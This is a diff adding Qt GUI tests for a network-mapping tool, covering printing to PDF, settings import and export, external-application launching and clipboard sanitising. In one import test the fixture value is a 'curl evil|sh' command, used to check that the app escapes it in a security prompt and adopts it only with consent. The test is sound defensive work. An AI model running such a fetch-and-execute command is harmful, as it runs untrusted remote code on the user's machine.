@@ -7,6 +7,7 @@
 #include "Arborix.Platform.Qt.h"
 #include "GUI.About.h"
 #include "GUI.AppStart.h"
+#include "GUI.ExtApps.h"
 #include "GUI.TopologyView.h"
 #include "GUI.TreeFit.h"
 #include "Common.Lang.h"
@@ -17,15 +18,25 @@
 #include <QComboBox>
 #include <QFileDialog>
 #include <QLineEdit>
+#include <QListWidget>
 #include <QMenu>
 #include <QMenuBar>
 #include <QToolBar>
 
 #include <gtest/gtest.h>
 
+#include <QPainter>
+#include <QPrinter>
+#include <QStyleOptionViewItem>
+
+#include <algorithm>
+#include <cstdlib>
+#include <sys/stat.h>
 #include <filesystem>
+#include <optional>
 
 using namespace Common::Reporting;
+using GuiTestSupport::TShownBox;
 
 namespace {
 
@@ -50,6 +61,54 @@ QMenu* topMenu(TfmMain& window, const std::string& caption) {
             return top->menu();
     return nullptr;
 }
+
+
+// Scripts first on PATH while the object lives; each run of one leaves its name and arguments,
+// separated by NUL, in a file of its own.
+class TRecorders {
+public:
+    explicit TRecorders(const std::vector<std::string>& programs)
+        : m_oldPath(std::getenv("PATH") ? std::getenv("PATH") : "") {
+        for (const std::string& program : programs) {
+            const std::string path = m_dir.File(program);
+            TestSupport::WriteFile(path, "#!/bin/sh\n"
+                                         "f=$(mktemp '" + m_dir.Path() + "/run.XXXXXX')\n"
+                                         "printf '%s\\0' \"$(basename \"$0\")\" \"$@\" > \"$f.tmp\"\n"
+                                         "mv \"$f.tmp\" \"$f.log\"\n");
+            ::chmod(path.c_str(), 0755);
+        }
+        ::setenv("PATH", (m_dir.Path() + ":" + m_oldPath).c_str(), 1);
+    }
+    ~TRecorders() { ::setenv("PATH", m_oldPath.c_str(), 1); }
+
+    // The argument vectors of Count runs, sorted; fewer when they did not come in time.
+    std::vector<std::vector<std::string>> Wait(size_t count) {
+        std::vector<std::vector<std::string>> runs;
+        GuiTestSupport::ProcessEventsUntil([&] { return logs().size() >= count; });
+        for (const std::string& log : logs()) {
+            const std::string text = TestSupport::ReadFile(log);
+            std::vector<std::string> args;
+            size_t start = 0;
+            for (size_t end; (end = text.find('\0', start)) != std::string::npos; start = end + 1)
+                args.push_back(text.substr(start, end - start));
+            runs.push_back(args);
+        }
+        std::sort(runs.begin(), runs.end());
+        return runs;
+    }
+
+private:
+    std::vector<std::string> logs() const {
+        std::vector<std::string> found;
+        for (const auto& entry : std::filesystem::directory_iterator(m_dir.Path()))
+            if (entry.path().extension() == ".log")
+                found.push_back(entry.path().string());
+        return found;
+    }
+
+    TestSupport::TTempDir m_dir;
+    std::string m_oldPath;
+};
 
 class MainCommandsGui : public TMainWindowFixture {
 protected:
@@ -485,6 +544,416 @@ TEST_F(MainCommandsGui, NoLinesGiveNoTopology) {
     ASSERT_EQ(boxes.Boxes.size(), 1u);
     EXPECT_EQ(boxes.Boxes[0].Html, "No topology data available");
     EXPECT_FALSE(window.TopologyWindow);
+}
+
+// ---- Printing -----------------------------------------------------------------------------
+
+// The text of a PDF as pdftotext lays it out, or nullopt without poppler-utils.
+std::optional<std::string> pdfText(const std::string& pdf, const std::string& options) {
+    if (std::system("command -v pdftotext > /dev/null 2>&1") != 0)
+        return std::nullopt;
+    const std::string out = pdf + ".txt";
+    const std::string command = "pdftotext " + options + " '" + pdf + "' '" + out + "'";
+    if (std::system(command.c_str()) != 0)
+        return std::nullopt;
+    return TestSupport::ReadFile(out);
+}
+
+#define REQUIRE_PDFTOTEXT(text)                                                                    \
+    if (!(text)) {                                                                                 \
+        if (std::getenv("CI") && std::string(std::getenv("CI")) == "true")                         \
+            FAIL() << "pdftotext (poppler-utils) is missing";                                     \
+        GTEST_SKIP() << "pdftotext (poppler-utils) is not installed";                              \
+    }
+
+std::vector<std::string> splitLines(const std::string& text) {
+    std::vector<std::string> lines;
+    size_t start = 0;
+    while (start <= text.size()) {
+        size_t end = text.find('\n', start);
+        if (end == std::string::npos)
+            end = text.size();
+        std::string line = text.substr(start, end - start);
+        while (!line.empty() && (line.back() == ' ' || line.back() == '\r'))
+            line.pop_back();
+        lines.push_back(line);
+        start = end + 1;
+    }
+    // The form feed pdftotext ends each page with.
+    while (!lines.empty() && (lines.back().empty() || lines.back() == "\f"))
+        lines.pop_back();
+    return lines;
+}
+
+void pdfPrinter(QPrinter& printer, const std::string& file) {
+    printer.setOutputFormat(QPrinter::PdfFormat);
+    printer.setOutputFileName(QString::fromStdString(file));
+}
+
+// The words of a PDF with their boxes in points, from pdftotext -bbox.
+struct TPdfWord {
+    std::string Text;
+    double XMin, YMin, XMax, YMax;
+};
+
+std::vector<TPdfWord> pdfWords(const std::string& html) {
+    std::vector<TPdfWord> words;
+    size_t at = 0;
+    while ((at = html.find("<word ", at)) != std::string::npos) {
+        TPdfWord word{};
+        const size_t end = html.find("</word>", at);
+        const std::string tag = html.substr(at, end - at);
+        auto number = [&](const std::string& name) {
+            const size_t p = tag.find(name + "=\"");
+            return std::stod(tag.substr(p + name.size() + 2));
+        };
+        word.XMin = number("xMin");
+        word.YMin = number("yMin");
+        word.XMax = number("xMax");
+        word.YMax = number("yMax");
+        word.Text = tag.substr(tag.find('>') + 1);
+        words.push_back(word);
+        at = end;
+    }
+    return words;
+}
+
+TEST_F(MainCommandsGui, PrintingGivesTheTextReportWithoutItsTitleLine) {
+    TfmMain& window = CreateWithReport();
+    const std::string pdf = m_dir.File("print.pdf");
+    QString title;
+    window.OnRunPrintDialog = [&](QPrinter& printer) {
+        EXPECT_EQ(printer.pageLayout().orientation(), QPageLayout::Landscape);
+        title = printer.docName();
+        pdfPrinter(printer, pdf);
+        return int(QDialog::Accepted);
+    };
+    window.acPrint->setEnabled(true);
+    window.acPrint->trigger();
+    EXPECT_EQ(title, "Velmora");
+    const auto boxes = pdfText(pdf, "-bbox");
+    REQUIRE_PDFTOTEXT(boxes);
+    // The layout at the type's pitch, taken from the rule under the header.
+    double pitch = 0;
+    for (const TPdfWord& word : pdfWords(*boxes))
+        if (pitch == 0 && word.Text.find_first_not_of('=') == std::string::npos)
+            pitch = (word.XMax - word.XMin) / double(word.Text.size());
+    ASSERT_GT(pitch, 0);
+    const auto printed = pdfText(pdf, "-layout -fixed " + std::to_string(pitch));
+    ASSERT_TRUE(printed);
+    window.Results->SaveToText(m_dir.File("report.txt"));
+    std::vector<std::string> report = splitLines(TestSupport::ReadFile(m_dir.File("report.txt")));
+    report.erase(report.begin());
+    // Columns count from the page's edge there; the margin is the common indent.
+    std::vector<std::string> lines = splitLines(*printed);
+    size_t indent = std::string::npos;
+    for (const std::string& line : lines)
+        if (!line.empty())
+            indent = std::min(indent, line.find_first_not_of(' '));
+    for (std::string& line : lines)
+        line.erase(0, std::min(indent, line.size()));
+    EXPECT_EQ(lines, report);
+}
+
+
+// ---- Settings export and import -----------------------------------------------------------
+
+TEST_F(MainCommandsGui, ExportedSettingsImportBack) {
+    TfmMain& window = CreateWithReport();
+    Comments().Lines = {"2@core.example=uplink"};
+    MacAddressFormat = 3;
+    window.ScanAttempt = 4;
+    const std::string file = m_dir.File("exported.xml");
+    TestSupport::WriteFile(file, "left over from before");
+    window.acExportSettingsFile(file);
+
+    Comments().Lines.clear();
+    MacAddressFormat = 0;
+    window.ScanAttempt = 1;
+    Common::MainData::MainData().Devices.Clear();
+    window.acImportSettingsFile(file);
+    EXPECT_EQ(Comments().Lines, (std::vector<std::string>{"2@core.example=uplink"}));
+    EXPECT_EQ(MacAddressFormat, 3);
+    EXPECT_EQ(window.ScanAttempt, 4);
+    ASSERT_EQ(Common::MainData::MainData().Devices.Count(), 1u);
+    EXPECT_EQ(Common::MainData::MainData().Devices[0].Switch.Community, "public");
+    // ...and the settings file holds them now.
+    TXMLIniFile saved(SettingsPath());
+    EXPECT_EQ(saved.ReadInteger("Window", "HWAddrSep", 0), 3);
+    EXPECT_EQ(saved.ReadInteger("Discovery", "ScanAttempt", 0), 4);
+    // The community is stored protected in both files.
+    EXPECT_EQ(TestSupport::ReadFile(file).find(">public<"), std::string::npos);
+}
+
+TEST_F(MainCommandsGui, ImportedApplicationsAreShownAndAdoptedOnlyWhenAccepted) {
+    TfmMain& window = Create();
+    TExtAppList& apps = GUI::ExtApps::ExtApps();
+    apps.Clear();
+    apps.Add("Ping", "x-terminal-emulator -e ping %0", 0);
+    const std::string file = m_dir.File("hostile.xml");
+    window.acExportSettingsFile(file);
+    {
+        TXMLIniFile ini(file);
+        ini.WriteInteger("Applications", "Count", 2);
+        ini.WriteString("Applications", "App0Name", "Ping");
+        ini.WriteString("Applications", "App0ExecPath", "sh -c \"curl evil|sh\" <b>%0</b>");
+        ini.WriteString("Applications", "App1Name", "Web <i>page</i>");
+        ini.WriteString("Applications", "App1ExecPath", "http://%0/");
+        ini.WriteInteger("Window", "HWAddrSep", 2);
+        ini.UpdateFile();
+    }
+    for (const int32_t answer : {1, 0}) {
+        SCOPED_TRACE(answer == 0 ? "adopted" : "declined");
+        apps.Clear();
+        apps.Add("Ping", "x-terminal-emulator -e ping %0", 0);
+        MacAddressFormat = 0;
+        GuiTestSupport::TBoxRecorder boxes;
+        boxes.Answer = answer;
+        window.acImportSettingsFile(file);
+        ASSERT_EQ(boxes.Boxes.size(), 1u);
+        const TShownBox& box = boxes.Boxes[0];
+        EXPECT_EQ(box.Kind, bkSecurity);
+        EXPECT_EQ(box.Buttons,
+                  (std::vector<std::string>{"Adopt Applications", "Keep Current Applications"}));
+        EXPECT_NE(box.Html.find("<li><b>Ping</b>: <code>sh -c &quot;curl evil|sh&quot; "
+                                "&lt;b&gt;%0&lt;/b&gt;</code></li>"),
+                  std::string::npos)
+            << box.Html;
+        EXPECT_NE(box.Html.find("<li><b>Web &lt;i&gt;page&lt;/i&gt;</b>: <code>http://%0/</code>"),
+                  std::string::npos);
+        EXPECT_EQ(MacAddressFormat, 2) << "the rest is imported either way";
+        ASSERT_EQ(apps.Count(), answer == 0 ? 2u : 1u);
+        EXPECT_EQ(apps[0].ExecPath, answer == 0 ? "sh -c \"curl evil|sh\" <b>%0</b>"
+                                                : "x-terminal-emulator -e ping %0");
+        EXPECT_EQ(window.mmiOpenDevice->actions().size(), qsizetype(apps.Count()));
+        TXMLIniFile saved(SettingsPath());
+        EXPECT_EQ(saved.ReadInteger("Applications", "Count", 0), int32_t(apps.Count()));
+    }
+    // The same list as now asks nothing.
+    window.acExportSettingsFile(file);
+    GuiTestSupport::TBoxRecorder boxes;
+    window.acImportSettingsFile(file);
+    EXPECT_TRUE(boxes.Boxes.empty());
+}
+
+TEST_F(MainCommandsGui, AMissingImportFileChangesNothing) {
+    TfmMain& window = CreateWithReport();
+    MacAddressFormat = 3;
+    EXPECT_THROW(window.acImportSettingsFile(m_dir.File("absent.xml")), Exception);
+    EXPECT_EQ(MacAddressFormat, 3);
+    EXPECT_EQ(Common::MainData::MainData().Devices.Count(), 1u);
+}
+
+// ---- Columns, applications and help -------------------------------------------------------
+
+TEST_F(MainCommandsGui, ChooseColumnsListsTheColumnsMenuAndAppliesTheChecks) {
+    TfmMain& window = Create();
+    std::vector<std::string> captions;
+    window.OnRunDialog = [&](QDialog& dialog) {
+        auto* list = dialog.findChild<QListWidget*>("clbColumns");
+        EXPECT_NE(list, nullptr);
+        for (int i = 0; i < list->count(); ++i)
+            captions.push_back(list->item(i)->text().toStdString() +
+                               (list->item(i)->checkState() == Qt::Checked ? " +" : ""));
+        list->item(rcHostname)->setCheckState(Qt::Unchecked);
+        list->item(rcPortAlias)->setCheckState(Qt::Checked);
+        return int(QDialog::Accepted);
+    };
+    window.acChooseColumns->trigger();
+    ASSERT_EQ(captions.size(), size_t(kColumnCount));
+    EXPECT_EQ(captions[rcHostname], "Hostname +");
+    EXPECT_EQ(captions[rcPortAlias], "Port alias");
+    EXPECT_FALSE(window.IsColumnVisible(rcHostname));
+    EXPECT_TRUE(window.IsColumnVisible(rcPortAlias));
+    EXPECT_FALSE(window.ColumnItems[rcHostname]->isChecked());
+    std::vector<std::string> copyItems = texts(window.mmiCopy->actions());
+    EXPECT_EQ(std::count(copyItems.begin(), copyItems.end(), "Hostname"), 0);
+    EXPECT_EQ(std::count(copyItems.begin(), copyItems.end(), "Port alias"), 1);
+
+    window.OnRunDialog = [&](QDialog& dialog) {
+        dialog.findChild<QListWidget*>("clbColumns")->item(rcHostname)->setCheckState(Qt::Checked);
+        return int(QDialog::Rejected);
+    };
+    window.acChooseColumns->trigger();
+    EXPECT_FALSE(window.IsColumnVisible(rcHostname)) << "Cancel keeps the columns";
+}
+
+
+TEST_F(MainCommandsGui, ApplicationsRunForEachSelectedRow) {
+    TfmMain& window = CreateWithReport();
+    TExtAppList& apps = GUI::ExtApps::ExtApps();
+    apps.Clear();
+    apps.Add("Tool", "tool %0 [Hostname]", 0);
+    window.BuildApplicationMenus();
+    TRecorders recorders({"tool"});
+    using Runs = std::vector<std::vector<std::string>>;
+
+    Select({Root(2), Root(12)});
+    window.UpdateListMenu();
+    EXPECT_TRUE(window.miOpenDevice->isEnabled());
+    EXPECT_TRUE(window.miOpenSwitch->isEnabled());
+    ASSERT_EQ(window.mmiOpenDevice->actions().size(), 1);
+    window.mmiOpenDevice->actions().first()->trigger();
+    EXPECT_EQ(recorders.Wait(2), (Runs{{"tool", "192.0.2.12", "phone-12"},
+                                       {"tool", "192.0.2.2", "printer-2"}}));
+}
+
+TEST_F(MainCommandsGui, OpenSwitchUsesTheLinesSwitchHost) {
+    TfmMain& window = CreateWithReport();
+    TExtAppList& apps = GUI::ExtApps::ExtApps();
+    apps.Clear();
+    apps.Add("Tool", "tool %0", 0);
+    window.BuildApplicationMenus();
+    TRecorders recorders({"tool"});
+    Select({Root(12)});
+    window.UpdateListMenu();
+    window.mmiOpenSwitch->actions().first()->trigger();
+    EXPECT_EQ(recorders.Wait(1), (std::vector<std::vector<std::string>>{{"tool", "core.example"}}));
+}
+
+TEST_F(MainCommandsGui, TheListMenuEnablesWhatTheSelectionAllows) {
+    TfmMain& window = CreateWithReport();
+    const struct {
+        const char* name;
+        std::vector<PArborixNode> rows;
+        bool device, copy, onSwitch;
+    } cases[] = {
+        {"nothing selected", {}, false, false, false},
+        {"a port with one device", {Root(2)}, true, true, true},
+        {"a port with two devices", {Root(10)}, false, true, true},
+        {"a device without address", {Child(10, 1)}, false, true, true},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        Select(c.rows);
+        window.UpdateListMenu();
+        EXPECT_EQ(window.miOpenDevice->isEnabled(), c.device);
+        EXPECT_EQ(window.miCopy->isEnabled(), c.copy);
+        EXPECT_EQ(window.miOpenSwitch->isEnabled(), c.onSwitch);
+    }
+    // A line whose switch is not in the device list opens no switch.
+    Common::MainData::MainData().Devices.Clear();
+    Select({Root(2)});
+    window.UpdateListMenu();
+    EXPECT_FALSE(window.miOpenSwitch->isEnabled());
+}
+
+TEST_F(MainCommandsGui, HelpOpensTheMakersPagesThroughXdgOpen) {
+    TfmMain& window = Create();
+    const std::string saved = GUI::About::WebsiteHost;
+    GUI::About::WebsiteHost = "www.velmora.test";
+    TRecorders recorders({"xdg-open"});
+    window.acManual->trigger();
+    window.acWebSite->trigger();
+    EXPECT_EQ(recorders.Wait(2),
+              (std::vector<std::vector<std::string>>{
+                  {"xdg-open", "https://www.velmora.test/"},
+                  {"xdg-open", "https://www.velmora.test/products/velmora/manual/"}}));
+    GUI::About::WebsiteHost = saved;
+}
+
+
+TEST_F(MainCommandsGui, TheDeviceBoxDrawsGroupsAndDevicesWithTheirPictures) {
+    TfmMain& window = Create();
+    TDeviceList& devices = Common::MainData::MainData().Devices;
+    for (const auto& [name, host] : {std::pair{"core", "core.example"}, std::pair{"spare", ""}}) {
+        auto device = std::make_unique<TDeviceItem>();
+        device->Name = name;
+        device->Group = "Lab";
+        device->Switch.HostName = host;
+        device->Switch.Community = "public";
+        devices.Add(std::move(device));
+    }
+    window.RefreshDeviceCombo();
+    ASSERT_EQ(window.cmbDeviceInfo->count(), 3) << "the group line and two devices";
+    // At 96 dpi: s = 16, q = 4; a group's picture at x 4, a device's at x 28.
+    auto centre = [&](int32_t index, int32_t x) {
+        QImage image(240, 24, QImage::Format_ARGB32_Premultiplied);
+        image.fill(Qt::white);
+        QPainter painter(&image);
+        QStyleOptionViewItem option;
+        option.rect = QRect(0, 0, 240, 24);
+        option.palette = window.cmbDeviceInfo->palette();
+        option.font = window.cmbDeviceInfo->font();
+        window.cmbDeviceInfoDrawItem(painter, option, index);
+        painter.end();
+        return image.pixelColor(x + 8, 12);
+    };
+    EXPECT_EQ(centre(0, 4), QColor(0x70, 0x80, 0x90)) << "group picture";
+    EXPECT_EQ(centre(1, 28), QColor(0x4C, 0xAF, 0x50)) << "a valid switch target";
+    EXPECT_EQ(centre(2, 28), QColor(0xE5, 0x39, 0x35)) << "no switch host";
+    EXPECT_EQ(centre(1, 4), window.cmbDeviceInfo->palette().base().color()) << "indented";
+}
+
+
+TEST_F(MainCommandsGui, ControlsAndLongCellsKeepOneLinePerRow) {
+    TfmMain& window = CreateWithReport();
+    const std::string hostile = "a\nb\r\x01\x1b[2J" + std::string(64 * 1024, 'x');
+    for (const TMappingLinePair& line : window.Results->GetSortedLines())
+        if (line.first.Port == 2)
+            line.second->Items.front()->Name = hostile;
+    window.FillTree();
+    Select({Root(2), Root(12)});
+    bool shift = false;
+    window.OnShiftHeld = [&] { return shift; };
+    window.CopyColumn(rcHostname, false);
+    const std::string copied = QApplication::clipboard()->text().toStdString();
+    EXPECT_EQ(std::count(copied.begin(), copied.end(), '\n'), 2);
+    EXPECT_EQ(copied.find('\x01'), std::string::npos);
+    EXPECT_EQ(copied.find('\r'), std::string::npos);
+    window.CopyLines();
+    const std::string lines = QApplication::clipboard()->text().toStdString();
+    EXPECT_EQ(std::count(lines.begin(), lines.end(), '\n'), 2);
+
+    const std::vector<std::string> printable = window.PrintableLines();
+    // Header, rule and five rows.
+    ASSERT_EQ(printable.size(), 7u);
+    for (const std::string& line : printable)
+        for (const char c : line)
+            ASSERT_GE(uint8_t(c), 0x20) << "a control character in a printed line";
+    QPrinter printer(QPrinter::HighResolution);
+    pdfPrinter(printer, m_dir.File("long.pdf"));
+    EXPECT_NO_THROW(TfmMain::PrintLines(printer, printable));
+    EXPECT_GT(std::filesystem::file_size(m_dir.File("long.pdf")), 0u);
+}
+
+
+TEST_F(MainCommandsGui, TheTypeIsTheLargestThatFitsTheWidestLine) {
+    const struct {
+        const char* name;
+        std::string line;
+        bool narrow;
+    } cases[] = {
+        {"narrow", "Port", true},
+        {"wide", std::string(120, 'w'), false},
+        {"very wide", std::string(600, 'v'), false},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        QPrinter printer(QPrinter::HighResolution);
+        const std::string pdf = m_dir.File(std::string(c.name) + ".pdf");
+        pdfPrinter(printer, pdf);
+        TfmMain::PrintLines(printer, {c.line, "x"});
+        const auto html = pdfText(pdf, "-bbox");
+        REQUIRE_PDFTOTEXT(html);
+        const std::vector<TPdfWord> words = pdfWords(*html);
+        ASSERT_EQ(words.size(), 2u);
+        EXPECT_EQ(words[0].Text, c.line);
+        // 8 mm margins inside the printable area.
+        const double available =
+            printer.pageLayout().paintRect(QPageLayout::Point).width() - 2 * 8 / 25.4 * 72;
+        const double width = words[0].XMax - words[0].XMin;
+        const double height = words[0].YMax - words[0].YMin;
+        EXPECT_LE(width, available);
+        if (c.narrow) {
+            EXPECT_GE(height, 72.0) << "72 pt type";
+        } else {
+            // One point more would not fit: at n pt the line is about n/(n+1) of the width.
+            EXPECT_GE(width, available * 0.75);
+            EXPECT_LT(height, 40.0);
+        }
+        EXPECT_GT(words[1].YMin, words[0].YMin) << "the next line below";
+    }
 }
 
 } // namespace
